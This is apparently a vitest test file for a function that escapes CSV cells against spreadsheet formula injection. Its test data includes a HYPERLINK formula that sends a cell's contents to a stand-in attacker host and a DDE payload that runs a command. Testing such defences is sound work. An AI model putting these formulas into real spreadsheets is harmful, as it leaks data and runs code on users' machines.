import { describe, expect, it } from 'vitest';
import { importedTextCell, spreadsheetSafeCell } from './csv_text_cells';

describe('spreadsheet-safe text cells', () => {
  it.each<readonly [string, string]>([
    ['=HYPERLINK("http://evil.example/?"&A1,"Refund")', `'=HYPERLINK("http://evil.example/?"&A1,"Refund")`],
    ["=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"],
    ['+1+1', "'+1+1"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\tTAB', "'\tTAB"],
    ['\rCR', "'\rCR"],
    ["'=already", "''=already"],
    ["''+twice", "'''+twice"],
    ["'quoted", "'quoted"],
    ['Shop = Good', 'Shop = Good'],
    [' =spaced', ' =spaced'],
    ['Caf\u00e9', 'Caf\u00e9'],
    ['', ''],
  ])('%j is written %j and read back as it was', (text, written) => {
    expect(spreadsheetSafeCell(text)).toBe(written);
    expect(importedTextCell(written)).toBe(text);
  });

  it.each<readonly [string, string]>([
    ["'=typed by hand", '=typed by hand'],
    ["'plain", "'plain"],
    ["'", "'"],
    ['=raw', '=raw'],
  ])('a cell %j of another file reads %j', (cell, text) => {
    expect(importedTextCell(cell)).toBe(text);
  });
});
